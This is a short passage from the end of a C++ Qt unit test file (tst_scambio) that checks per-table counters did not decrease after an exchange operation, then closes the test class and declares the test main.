            QVERIFY2(contatoriDopo.at(i) >= contatoriPrima.at(i), qPrintable(tabelle.at(i)));
    }
};

CALZORIA_TEST_MAIN(TestScambio)
#include "tst_scambio.moc"
